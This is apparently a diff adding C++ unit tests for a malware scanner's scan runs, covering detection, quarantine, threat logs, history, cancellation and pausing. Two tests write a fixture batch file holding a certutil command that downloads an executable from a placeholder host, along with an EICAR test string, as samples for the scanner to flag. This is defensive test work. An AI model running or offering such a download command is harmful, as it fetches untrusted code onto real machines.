@@ -1,0 +1,173 @@
+#include "engine/scan_run.h"
+
+#include <fstream>
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <thread>
+
+#include "db/database.h"
+#include "eicar.h"
+#include "engine/ai.h"
+#include "engine/cache.h"
+#include "engine/yara.h"
+#include "private_folder.h"
+#include "zip_fixture.h"
+
+namespace {
+
+using namespace std::chrono_literals;
+using state::ScanStatus;
+using testing::ElementsAre;
+using testing::SizeIs;
+
+class ScanRun : public testing::Test {
+ protected:
+  void SetUp() override { std::filesystem::create_directory(files_); }
+
+  std::string write(const std::string& name, const std::string& content) {
+    std::ofstream(files_ / name) << content;
+    return files_ / name;
+  }
+
+  /// As whoever starts a scan does it.
+  std::stop_token begin(const std::string& type) {
+    const auto scan = state_.scan.lock_anyway();
+    *scan = {.status = ScanStatus::Scanning, .scan_type = type};
+    scan->run = std::stop_source();
+    return scan->run.get_token();
+  }
+  void cancel() {
+    const auto scan = state_.scan.lock_anyway();
+    scan->run.request_stop();
+    scan->status = ScanStatus::Cancelled;
+  }
+  void set_status(ScanStatus status) { state_.scan.lock_anyway()->status = status; }
+  state::ScanState now() { return *state_.scan.lock_anyway(); }
+
+  void run(const std::string& type, const std::stop_token& stop) {
+    engine::run_scan({type, {{files_.native()}}}, services_, stop);
+  }
+  void scan(const std::string& type) { run(type, begin(type)); }
+
+  PrivateFolder folder_;
+  const std::filesystem::path files_ = folder_.path() / "files";
+  state::AppState state_;
+  std::shared_ptr<db::Database> store_ = db::Database::open(folder_.path()).value();
+  std::shared_ptr<engine::FileHashCache> cache_ = engine::FileHashCache::open(*store_).value();
+  const engine::YaraEngine rules_{folder_.path() / "rules"};
+  const engine::AiEngine classifier_{folder_.path() / "models"};
+  std::vector<std::filesystem::path> quarantined_;
+  engine::ScanServices services_{
+      state_,
+      *store_,
+      *cache_,
+      rules_,
+      classifier_,
+      [](const auto&, const auto&) -> Result<api::CloudDetections> { return api::CloudDetections(); },
+      [this](const engine::Detection& found, std::string_view) {
+        quarantined_.push_back(found.file);
+        return true;
+      }};
+};
+
+TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
+  write("clean.txt", "clean");
+  write("old.rar", "not looked into");
+  write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  write("test\xFF.com", eicar());
+  std::filesystem::create_directories(files_ / "node_modules/x");
+  std::this_thread::sleep_for(30ms);  // files of this very moment are not remembered
+  scan("custom");
+
+  const state::ScanState done = now();
+  EXPECT_EQ(done.status, ScanStatus::Completed);
+  EXPECT_EQ(done.progress, 100);
+  EXPECT_EQ(done.current_file, "Scan complete");
+  EXPECT_EQ(done.files_scanned, 4u);
+  EXPECT_EQ(done.not_checked, 1u);
+  EXPECT_EQ(done.unchanged, 0u);
+  EXPECT_EQ(done.skipped_folders, 1u);
+  EXPECT_THAT(done.threats, SizeIs(2));
+  EXPECT_THAT(done.quarantined_ids, SizeIs(1));
+  EXPECT_THAT(done.reviewable_ids, SizeIs(1));
+  // The real path, where its text is another one.
+  EXPECT_THAT(quarantined_, ElementsAre(files_ / "test\xFF.com"));
+
+  const auto reported = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
+  ASSERT_THAT(reported, SizeIs(1));
+  EXPECT_EQ(reported[0].path, files_ / "run.bat");
+  EXPECT_EQ(reported[0].action, "reported");
+  EXPECT_EQ(reported[0].source, "scan:custom");
+  const auto history = store_->get_scan_history(10).value();
+  ASSERT_THAT(history, SizeIs(1));
+  EXPECT_EQ(history[0].threats_found, 2u);
+  const types::AppStats stats = store_->get_app_stats().value();
+  EXPECT_EQ(stats.scans_completed, 1u);
+  EXPECT_EQ(stats.threats_blocked, 1u);
+  EXPECT_EQ(stats.malware_detected, 1u);
+
+  scan("custom");
+  EXPECT_EQ(now().unchanged, 3u);
+  EXPECT_THAT(now().threats, SizeIs(2));
+}
+
+TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
+  const std::string clean = write("clean.txt", "clean");
+  const std::string secret =
+      write("secret.zip", zip_fixture({{.name = "a", .content = "b", .says_encrypted = true}}));
+  for (const std::string& path : {clean, secret}) {
+    types::ThreatInfo found = engine::new_threat(path, "Old", "high", "Malware", types::Verdict::Suspicious);
+    store_->insert_threat(found, "scan:full", "reported").value();
+  }
+  ASSERT_THAT(store_->unresolved_findings().value(), SizeIs(2));
+  scan("recheck");
+  const auto open = store_->unresolved_findings().value();
+  ASSERT_THAT(open, SizeIs(1));
+  EXPECT_EQ(open[0].path, secret);
+  EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(0));
+}
+
+TEST_F(ScanRun, ACancelledScanWritesNothingIntoTheNext) {
+  for (int i = 0; i < 200; ++i) write(std::to_string(i), "clean " + std::to_string(i));
+  write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  for (int round = 0; round < 50; ++round) {
+    std::jthread old([&, stop = begin("custom")] { run("custom", stop); });
+    std::this_thread::sleep_for(round * 200us);
+    cancel();
+    const auto stop = begin("recheck");
+    const std::size_t reported = store_->threat_log_rows(db::ThreatFilter::Everything, 500).value().size();
+    old.join();
+    const state::ScanState fresh = now();
+    ASSERT_EQ(fresh.status, ScanStatus::Scanning);
+    ASSERT_TRUE(fresh.current_file.empty() && fresh.threats.empty() && fresh.files_scanned == 0);
+    ASSERT_LE(store_->threat_log_rows(db::ThreatFilter::Everything, 500).value().size(), reported + 1);
+    run("recheck", stop);
+    ASSERT_EQ(now().status, ScanStatus::Completed);
+    ASSERT_EQ(now().files_scanned, 201u);
+    ASSERT_THAT(now().threats, SizeIs(1));
+  }
+}
+
+TEST_F(ScanRun, APausedScanStandsStillUntilItGoesOnOrEnds) {
+  for (int i = 0; i < 500; ++i) write(std::to_string(i), "clean " + std::to_string(i));
+  const std::stop_token stop = begin("custom");
+  set_status(ScanStatus::Paused);
+  std::jthread paused([&] { run("custom", stop); });
+  std::this_thread::sleep_for(300ms);
+  EXPECT_LT(now().files_scanned, 32u);
+  EXPECT_EQ(now().status, ScanStatus::Paused);
+  set_status(ScanStatus::Scanning);
+  paused.join();
+  EXPECT_EQ(now().status, ScanStatus::Completed);
+
+  const std::stop_token second = begin("custom");
+  set_status(ScanStatus::Paused);
+  paused = std::jthread([&] { run("custom", second); });
+  std::this_thread::sleep_for(50ms);
+  cancel();
+  paused.join();
+  EXPECT_EQ(now().status, ScanStatus::Cancelled);
+  EXPECT_THAT(store_->get_scan_history(10).value(), SizeIs(1));
+}
+
+}  // namespace
